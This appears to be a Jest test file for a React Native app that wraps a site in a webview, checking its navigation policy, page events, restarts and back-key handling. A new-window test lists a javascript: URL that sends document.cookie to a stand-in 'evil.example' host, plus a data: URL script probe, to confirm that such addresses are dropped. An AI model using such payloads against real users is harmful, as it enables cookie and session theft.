// The mobile host around the real core and the real react-native-webview:
// main runs on a platform made of the host's own pieces, with stand-ins only
// for what needs a device (the library's native view and module, the native
// side of expo/fetch, the device's openers).
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { BackHandler, Linking, Platform as DeviceOs } from 'react-native';
import { rfc3986UriParser } from '../../common/uri_parser';
import { systemClock } from '../../common/system_clock';
import { main } from '../../../src/main';
import { composePageScript, pageScriptParts } from '../../../src/page_script';
import type { Platform } from '../../../src/platform/index';
import { packagedAssetStore } from '../src/asset_store';
import { expoHttpClientFactory, type HopFetch } from '../src/http_client';
import { MobileRoot, MobileUiToolkit } from '../src/ui_toolkit';
import { CONTENT_RESTART_WINDOW_MS, MAX_CONTENT_RESTARTS, MobileWebPaneHost } from '../src/web_pane';
import { onceInDocument } from '../src/page_side';
import * as native from './native_web_view';

const SITE = 'https://site.example/';
/**
 * The url is SITE, lurvo has the same host as build.appOpenHost, and cert is the name built into
 * PAGE_SCRIPT. Change one of them and its counterpart has to follow.
 */
const GOOD_CONFIG = JSON.stringify({
  url: SITE,
  lurvo: 'https://service.example',
  api: '/settings/',
  cert: 'demo-app',
});
/**
 * Served by serviceFetch as the remote setting, then expected both in the log and inside the
 * injected page script.
 */
const REMOTE_SCRIPT = 'console.log("remote")';

/**
 * Gives the text as one chunk and closes the stream. A stream can be read only once, so each
 * answer needs a new one.
 */
function bodyOf(text: string): ReadableStream<Uint8Array> {
  const bytes = new TextEncoder().encode(text);
  return new ReadableStream({
    start(controller) {
      controller.enqueue(bytes);
      controller.close();
    },
  });
}

// The native side of expo/fetch: one https answer with the remote settings.
const serviceFetch: HopFetch = async () => ({
  status: 200,
  headers: new Headers({ 'content-type': 'application/json; charset=utf-8' }),
  body: bodyOf(JSON.stringify([{}, { javascript: REMOTE_SCRIPT }])),
});

/**
 * Taken from the signature of addEventListener, so the harness keeps to the type React Native
 * declares.
 */
type BackListener = Parameters<typeof BackHandler.addEventListener>[1];

/**
 * The arrays are the ones the platform's pieces write to, so a test sees later entries without
 * fetching them again.
 */
interface Harness {
  platform: Platform;
  toolkit: MobileUiToolkit;
  lines: string[];
  opened: Array<[string, boolean]>;
  failures: unknown[];
  /** What the app or the library wrote to console.warn / console.error. */
  warnings: unknown[][];
  /**
   * A plain number that exitApp raises on the harness object; read it as app.exits, since a copy
   * taken earlier would not change.
   */
  exits: number;
  /**
   * Rejects if no listener is registered or if the listener does not report the key as handled.
   */
  pressBack(): Promise<void>;
}

/**
 * Stops before the first page has loaded, so tests can look at the untouched view or load another
 * address. With a configuration that is refused it still returns, and native.views is then empty.
 */
async function startApp(configText = GOOD_CONFIG): Promise<Harness> {
  native.reset();
  const warnings: unknown[][] = [];
  // Both console methods write to one array, so a test can require that neither was used.
  jest.spyOn(console, 'warn').mockImplementation((...args) => void warnings.push(args));
  jest.spyOn(console, 'error').mockImplementation((...args) => void warnings.push(args));
  let backListener: BackListener | undefined;
  // A single slot stands for the device's listener list: a later registration replaces the former,
  // and remove empties the slot, after which pressBack throws.
  jest.spyOn(BackHandler, 'addEventListener').mockImplementation((_event, listener) => {
    backListener = listener;
    return { remove: () => (backListener = undefined) };
  });
  const lines: string[] = [];
  const opened: Array<[string, boolean]> = [];
  const failures: unknown[] = [];
  const toolkit = new MobileUiToolkit(() => undefined);
  // No log callback is given here, so lines holds only what passes through platform.console,
  // together in one order.
  const webPane = new MobileWebPaneHost(DeviceOs.OS);
  const platform: Platform = {
    ui: toolkit,
    webPane,
    assets: packagedAssetStore(new Map([['assets/app_config.json', 1]]), {
      readText: () => Promise.resolve(configText),
    }),
    http: expoHttpClientFactory(serviceFetch),
    uri: rfc3986UriParser,
    opener: {
      // The flag is kept next to the address because tests also check whether the app called it a
      // web address.
      open: (address, webAddress) => {
        opened.push([address, webAddress]);
        return Promise.resolve(true);
      },
    },
    clock: systemClock(),
    timeZone: { getLocalTimezone: () => Promise.resolve('Europe/Berlin') },
    console: { log: (line) => lines.push(line) },
    uncaught: { report: (error) => failures.push(error) },
    build: { appOpenHost: 'service.example' },
  };
  const harness: Harness = {
    platform,
    toolkit,
    lines,
    opened,
    failures,
    warnings,
    exits: 0,
    // The listener must answer at once, before the app's asynchronous work is done, so its return
    // value is caught first. The timer then lets that work finish, and a test can read exits or
    // the view's commands right after.
    async pressBack() {
      if (backListener === undefined) throw new Error('No back-key listener is registered');
      let consumed: boolean | null | undefined;
      await act(async () => {
        consumed = backListener?.({} as Parameters<BackListener>[0]);
        await new Promise((resolve) => setTimeout(resolve, 0));
      });
      expect(consumed).toBe(true);
    },
  };
  // exitApp writes to harness, which is why that object is built before the root is mounted.
  render(
    <MobileRoot
      toolkit={toolkit}
      webPaneHost={webPane}
      uncaught={platform.uncaught}
      exitApp={() => (harness.exits += 1)}
    />,
  );
  await act(() => main(platform));
  // The screen's zero-delay task and the time-zone answer arrive before the test acts.
  await act(() => new Promise((resolve) => setTimeout(resolve, 0)));
  return harness;
}

/** Runs what the native side does, then lets the page-end runs answer. */
async function native_(step: () => void): Promise<void> {
  await act(async () => {
    step();
    await new Promise((resolve) => setTimeout(resolve, 0));
  });
}

/** The app started and its first page loaded. */
async function startWithSite(): Promise<Harness> {
  const app = await startApp();
  // loadSource returning true shows that the configured address was let through as the first load.
  await native_(() => expect(native.current().loadSource()).toBe(true));
  return app;
}

/**
 * Keeps the whole line including its prefix, so expected values here are full log lines.
 */
const ends = (lines: string[]) => lines.filter((line) => line.startsWith('Page finished loading: '));
const onIos = DeviceOs.OS === 'ios';
/**
 * Built with the host's own functions from the values in GOOD_CONFIG and serviceFetch, so
 * view.injected can be compared as exact text. One entry in that list means one document was given
 * the script.
 */
const PAGE_SCRIPT = onceInDocument(composePageScript(pageScriptParts('service.example'), 'demo-app', REMOTE_SCRIPT));

// Puts back the console, BackHandler, Linking and Date.now functions the tests replaced; otherwise
// a fixed clock would carry over into the next test.
afterEach(() => jest.restoreAllMocks());

describe('the web pane from the screen layout', () => {
  test('settings become the native view props, through the library', async () => {
    await startApp();
    const props = native.current().props;
    expect(props.newSource).toEqual({ uri: SITE });
    expect(props.javaScriptEnabled).toBe(true);
    expect(props.webviewDebuggingEnabled).toBe(false);
    expect(props.allowsBackForwardNavigationGestures).toBe(true);
    expect(props.allowsInlineMediaPlayback).toBe(false);
    expect(props.geolocationEnabled).toBe(true);
    expect(props.mediaPlaybackRequiresUserAction).toBe(true);
    expect(props.userAgent).toBeUndefined();
    // In react-native-webview this is true only when a message handler is passed, so false shows
    // that the pane passes none.
    expect(props.messagingEnabled).toBe(false);
    expect(props.setSupportMultipleWindows).toBe(false);
    // Set because the pane passes a handler for new windows, which the library reports to the
    // native side by this flag.
    expect(props.hasOnOpenWindowEvent).toBe(true);
    // initState selected surface rendering before the first build; only Android acts on it.
    expect(props.androidLayerType).toBe(onIos ? undefined : 'none');
  });

  test('black frame, safe area on all four sides, the log lines of the screen', async () => {
    const app = await startApp();
    expect(screen.getByTestId('screen-frame')).toHaveStyle({ backgroundColor: 'rgba(0, 0, 0, 1)' });
    expect(screen.getByTestId('safe-area').props.edges).toEqual({
      top: 'maximum',
      right: 'maximum',
      bottom: 'maximum',
      left: 'maximum',
    });
    expect(app.lines.indexOf('_WebViewState')).toBeLessThan(app.lines.indexOf('initState'));
    expect(app.lines.filter((line) => line === 'initState')).toHaveLength(1);
    // This line can appear only if the remote settings were fetched, decoded and handed to the
    // screen.
    expect(app.lines).toContain(`javascript: ${REMOTE_SCRIPT}`);
    expect(app.lines.filter((line) => line === 'Duration.zero________________________')).toHaveLength(1);
  });

  test('a rebuild keeps the one view: no remount, no reload, the same source', async () => {
    const app = await startWithSite();
    const view = native.current();
    // Held for an identity check after the rebuilds: a new object with the same address would fail
    // it, even though it looks equal.
    const { source } = view.props;
    act(() => app.toolkit.rebuild());
    act(() => app.toolkit.rebuild());
    expect(native.views).toEqual([view]);
    expect(view.unmounted).toBe(false);
    // The one injection belongs to the first page's end. A reload or a second page end caused by a
    // rebuild would add a command.
    expect(view.commandNames()).toEqual(['injectJavaScript']);
    expect(view.props.source).toBe(source);
    expect(app.lines.filter((line) => line === '_WebViewState')).toHaveLength(1);
  });
});

describe('navigation requests reach the policy', () => {
  // [address, view loads it, handed to the opener as a web address (undefined: not handed over)]
  const cases: Array<[string, boolean, boolean | undefined]> = [
    ['https://site.example/page', true, undefined],
    ['https://site.example/files/downloads/app.apk', false, true],
    ['https://site.example/page?next=/release/', false, true],
    ['https://site.example/downloads', true, undefined],
    ['https://site.example/Downloads/app.apk', true, undefined],
    ['mailto:someone@site.example', false, false],
    ['tel:+15550100', false, false],
    ['market://details?id=app&from=http://site.example', true, undefined],
    // Allowed, but no engine loads intent: addresses; on Android it is opened as Android does (load_sequences).
    ['intent://scan/#Intent;scheme=zxing;S.browser_fallback_url=https://site.example/;end', onIos, undefined],
    ['HTTPS://SITE.EXAMPLE/', false, true],
    ['about:blank', false, false],
    ['', false, false],
    ['  https://site.example/release/1', false, true],
  ];

  test.each(cases)('%j', async (address, loads, webAddress) => {
    const app = await startWithSite();
    // Spied on without a replacement, as only the number of calls matters.
    const canOpen = jest.spyOn(Linking, 'canOpenURL');
    let loaded: boolean | undefined;
    await native_(() => (loaded = native.current().navigateByPage(address)));
    expect(loaded).toBe(loads);
    // Nothing skipped the policy through the library's own origin check.
    expect(canOpen).not.toHaveBeenCalled();
    // A refused address is expected exactly as the page gave it, so the row with two leading
    // blanks must reach the opener with both blanks and still count as a web address.
    expect(app.opened).toEqual(webAddress === undefined ? [] : [[address, webAddress]]);
  });

  test('a sub-frame navigation follows the same rules', async () => {
    const app = await startWithSite();
    expect(native.current().navigateSubFrame('https://site.example/downloads/x')).toBe(false);
    expect(native.current().navigateSubFrame('https://embed.example/player')).toBe(true);
    expect(app.opened).toEqual([['https://site.example/downloads/x', true]]);
  });

  test.each(['about:blank', 'about:srcdoc', 'about:blank#top'])(
    'a new frame with %s gets its document and nothing is handed over',
    async (initial) => {
      const app = await startWithSite();
      // In the table above about:blank is refused and handed to the opener when the page navigates
      // to it. As the first document of a new frame it has to be let through.
      expect(native.current().addFrame(initial)).toBe(true);
      expect(app.opened).toEqual([]);
    },
  );

  test('a first address the policy would send outside is refused at start, on both engines', async () => {
    // Android never asks about the first load and iOS does: only refusing it
    // at start keeps the two alike.
    const app = await startApp(
      JSON.stringify({
        url: 'https://site.example/downloads/start',
        lurvo: 'https://service.example',
        api: '/settings/',
        cert: 'demo-app',
      }),
    );
    // The refusal comes before any native view is made. Unlike an address refused later, this one
    // is shown in the failure message and not handed to the opener.
    expect(native.views).toEqual([]);
    expect(screen.getByTestId('startup-failure')).toHaveTextContent(
      /"url" is "https:\/\/site\.example\/downloads\/start", which the app.s navigation policy opens outside the app/,
    );
    expect(app.opened).toEqual([]);
  });
});

describe('new windows', () => {
  test('a web address the policy lets through opens in the one pane', async () => {
    const app = await startWithSite();
    const view = native.current();
    const address = 'https://site.example/other?q="x"';
    await native_(() => void view.openWindow(address));
    if (onIos) {
      // The first entry is the page script of the first page, so it is skipped. The address has to
      // appear as a quoted string with its own quotes escaped; without that, q="x" would end the
      // string early and break the statement.
      expect(view.injected.slice(1)).toEqual(['window.location.href = "https://site.example/other?q=\\"x\\"";true;']);
    } else {
      // Android without multiple windows navigates the view itself.
      expect(view.url).toBe(address);
    }
    expect(app.opened).toEqual([]);
  });

  test('an address the policy refuses goes to the device and the pane stays', async () => {
    const app = await startWithSite();
    const view = native.current();
    await native_(() => void view.openWindow('https://site.example/downloads/file.zip'));
    expect(view.url).toBe(SITE);
    // Only the first page's script is there, so no statement that would navigate the pane was
    // injected.
    expect(view.injected).toEqual([PAGE_SCRIPT]);
    expect(app.opened).toEqual([['https://site.example/downloads/file.zip', true]]);
  });

  // Android without multiple windows never reports a window request.
  (onIos ? test.each : test.skip.each)([
    ['javascript:fetch("https://evil.example/?"+document.cookie)//http:'],
    ['data:text/html,<script>alert(1)</script>#https:'],
    ['blob:https://site.example/4f1c'],
    [' https://site.example/leading-blank'],
  ])('%s: the policy lets it through, but only http(s) is loaded in the pane (iOS)', async (address) => {
    const app = await startWithSite();
    const view = native.current();
    await native_(() => void view.openWindow(address));
    // These addresses are dropped altogether: neither a navigation in the pane nor a call to the
    // opener. The one with a leading blank shows that the address is not trimmed before it is
    // judged.
    expect(view.injected).toEqual([PAGE_SCRIPT]);
    expect(app.opened).toEqual([]);
  });
});

describe('page events', () => {
  test('start, progress and end reach the hooks, and the page script is injected', async () => {
    const app = await startApp();
    const view = native.current();
    const page = 'https://site.example/a';
    await native_(() => view.loadByApp(page, { progress: [0.1, 0.426, 0.426, 1] }));
    // The progress begins before the document commits and its start is sent.
    const from = app.lines.indexOf('WebView is loading (progress : 10%)');
    expect(app.lines.slice(from)).toEqual([
      'WebView is loading (progress : 10%)',
      `Page started loading: ${page}`,
      'WebView is loading (progress : 43%)',
      'WebView is loading (progress : 43%)',
      'WebView is loading (progress : 100%)',
      `Page finished loading: ${page}`,
    ]);
    expect(view.injected).toEqual([PAGE_SCRIPT]);
    expect(app.failures).toEqual([]);
  });

  test.each(['push', 'replace', 'pop'] as const)(
    'a %s within the document is no page end: the script runs once per document',
    async (kind) => {
      const app = await startWithSite();
      const view = native.current();
      // Each kind begins with a push, because pop and replace need an entry of the same document
      // to act on.
      await native_(() => {
        view.historyChange('https://site.example/#/a', 'push');
        if (kind === 'pop') view.historyChange(SITE, 'pop');
        if (kind === 'replace') view.historyChange('https://site.example/#/b', 'replace');
      });
      // The single end is that of the first page, loaded by startWithSite.
      expect(ends(app.lines)).toEqual([`Page finished loading: ${SITE}`]);
      expect(view.injected).toEqual([PAGE_SCRIPT]);
      // The next document load ends as usual.
      await native_(() => view.navigateByPage('https://site.example/next'));
      expect(ends(app.lines)).toEqual([
        `Page finished loading: ${SITE}`,
        'Page finished loading: https://site.example/next',
      ]);
      // The second entry belongs to /next, a new document, which shows that the history changes
      // did not use up or block its page end.
      expect(view.injected).toEqual([PAGE_SCRIPT, PAGE_SCRIPT]);
    },
  );

  test('a failed load: nothing of the library covers the site', async () => {
    const app = await startWithSite();
    const view = native.current();
    await native_(() => view.navigateByPage('https://gone.example/', { failure: native.HOST_NOT_FOUND }));
    // Android's error page is a document of its own; iOS keeps the document shown.
    expect(ends(app.lines)).toHaveLength(onIos ? 1 : 2);
    expect(view.injected).toEqual(onIos ? [PAGE_SCRIPT] : [PAGE_SCRIPT, PAGE_SCRIPT]);
    // The library's default error view has this text, so finding it would mean that view covered
    // the pane.
    expect(screen.queryByText('Error loading page')).toBeNull();
    expect(app.warnings).toEqual([]);
    // The next load is an ordinary one.
    await native_(() => view.navigateByPage('https://site.example/b'));
    // One more end than after the failure: from 1 to 2 on iOS, from 2 to 3 on Android.
    expect(ends(app.lines)).toHaveLength(onIos ? 2 : 3);
  });
});

describe('the web content process', () => {
  test('when it dies the current page is loaded again in a new view with the same controller', async () => {
    const app = await startWithSite();
    const first = native.current();
    // Moves away from the configured address first, so the new view's source shows whether the
    // pane reopens the current page or merely starts over.
    await native_(() => first.navigateByPage('https://site.example/b'));
    await native_(() => first.contentProcessGone());
    const second = native.current();
    expect(second).not.toBe(first);
    expect(first.unmounted).toBe(true);
    expect(second.props.newSource).toEqual({ uri: 'https://site.example/b' });
    // On Android the new view has the navigation gate before its first document.
    expect(second.gate === null).toBe(onIos);
    await native_(() => second.loadSource());
    expect(second.injected).toEqual([PAGE_SCRIPT]);
    // The new view answers the back key: no earlier page in it, so the app leaves.
    await app.pressBack();
    // The dead view had SITE before /b. Its history is not carried into the new view, so the first
    // back key already leaves the app.
    expect(app.exits).toBe(1);
    expect(app.failures).toEqual([]);
  });

  test(`after ${MAX_CONTENT_RESTARTS} restarts within a short while the app says so instead of loading again`, async () => {
    // Only Date.now is replaced, before the app starts, so the host's times come from this
    // variable while real timers still serve native_.
    let now = 1_000_000;
    jest.spyOn(Date, 'now').mockImplementation(() => now);
    await startWithSite();
    // The deaths come one second apart, and each must bring exactly one new view. native.views
    // keeps the unmounted ones, so the count grows by one each time.
    for (let restart = 1; restart <= MAX_CONTENT_RESTARTS; restart += 1) {
      await native_(() => native.current().contentProcessGone());
      expect(native.views).toHaveLength(1 + restart);
      now += 1_000;
    }
    await native_(() => native.current().contentProcessGone());
    // One death more than the limit: the count stays, the last view is taken down and the message
    // stands in its place.
    expect(native.views).toHaveLength(1 + MAX_CONTENT_RESTARTS);
    expect(native.current().unmounted).toBe(true);
    expect(screen.getByTestId('content-stopped')).toHaveTextContent(/The page stopped working/);
    // The person can ask for one more try.
    await native_(() => fireEvent.press(screen.getByRole('button', { name: 'Try again' })));
    // The press adds one view. Were the limit 3, there would be 4 views before it and 5 after.
    expect(native.views).toHaveLength(2 + MAX_CONTENT_RESTARTS);
    expect(native.current().props.newSource).toEqual({ uri: SITE });
    // Deaths spread out over more than the window restart each time.
    now += CONTENT_RESTART_WINDOW_MS;
    // One death more than the limit again, but spaced so that when the last arrives the first lies
    // a full window back and must no longer count. With a limit of 3 and a window W they fall at
    // 0, W/3, 2W/3 and W.
    for (let restart = 1; restart <= MAX_CONTENT_RESTARTS + 1; restart += 1) {
      await native_(() => native.current().contentProcessGone());
      now += CONTENT_RESTART_WINDOW_MS / MAX_CONTENT_RESTARTS;
    }
    expect(screen.queryByTestId('content-stopped')).toBeNull();
    // The 2 + MAX_CONTENT_RESTARTS views from before plus MAX_CONTENT_RESTARTS + 1 new ones; with
    // a limit of 3 that is 5 + 4 = 9.
    expect(native.views).toHaveLength(3 + 2 * MAX_CONTENT_RESTARTS);
  });
});

describe('the back key', () => {
  // Keeps only the lines the back key writes about forward history and scroll offset, in their
  // order.
  const backLines = (lines: string[]) =>
    lines.filter((line) => line === 'canGoForward' || line.startsWith('getScrollY:'));

  test('at the first page the app leaves, whatever the forward history and scroll offset', async () => {
    const app = await startWithSite();
    const view = native.current();
    // Going to /b and back leaves a forward entry but no earlier page, and the scroll puts the
    // page away from its top. Neither may keep the app from leaving.
    await native_(() => {
      view.navigateByPage('https://site.example/b');
      view.stepBack();
      view.scroll(250.4);
    });
    await app.pressBack();
    expect(app.exits).toBe(1);
    expect(view.commandNames()).not.toContain('goBack');
    // The offset 250.4 is logged as 250, and twice because the page is not at its top; at offset 0
    // one line is expected, as the next test shows.
    expect(backLines(app.lines)).toEqual(['canGoForward', 'getScrollY:  250', 'getScrollY:  250']);
  });

  test('with an earlier page the view goes back and the app stays', async () => {
    const app = await startWithSite();
    const view = native.current();
    await native_(() => view.navigateByPage('https://site.example/b'));
    await app.pressBack();
    expect(app.exits).toBe(0);
    // Counted before the second press, so exactly one key press stands behind the one goBack.
    expect(view.commandNames().filter((name) => name === 'goBack')).toHaveLength(1);
    // At the top of the page (an iOS bounce reads as 0): one offset line.
    act(() => view.scroll(-12));
    await app.pressBack();
    // Two presses with one line each: the first at offset 0, the second after a scroll to -12,
    // which must also read as 0.
    expect(backLines(app.lines)).toEqual(['getScrollY:  0', 'getScrollY:  0']);
  });
});

describe('start-up failure', () => {
  test('a broken packaged configuration shows its message instead of the app', async () => {
    // The closing brace is left off, so the text is no valid JSON. main must still settle
    // normally, because startApp awaits it and would otherwise throw here.
    const app = await startApp('{"url": "https://site.example/"');
    expect(native.views).toEqual([]);
    expect(screen.getByTestId('startup-failure')).toHaveTextContent(/^assets\/app_config\.json: /);
    // The failure goes to the log as well as to the screen, and the expected line ends with a
    // blank.
    expect(app.lines).toContain("Couldn't read file: assets/app_config.json ");
  });
});
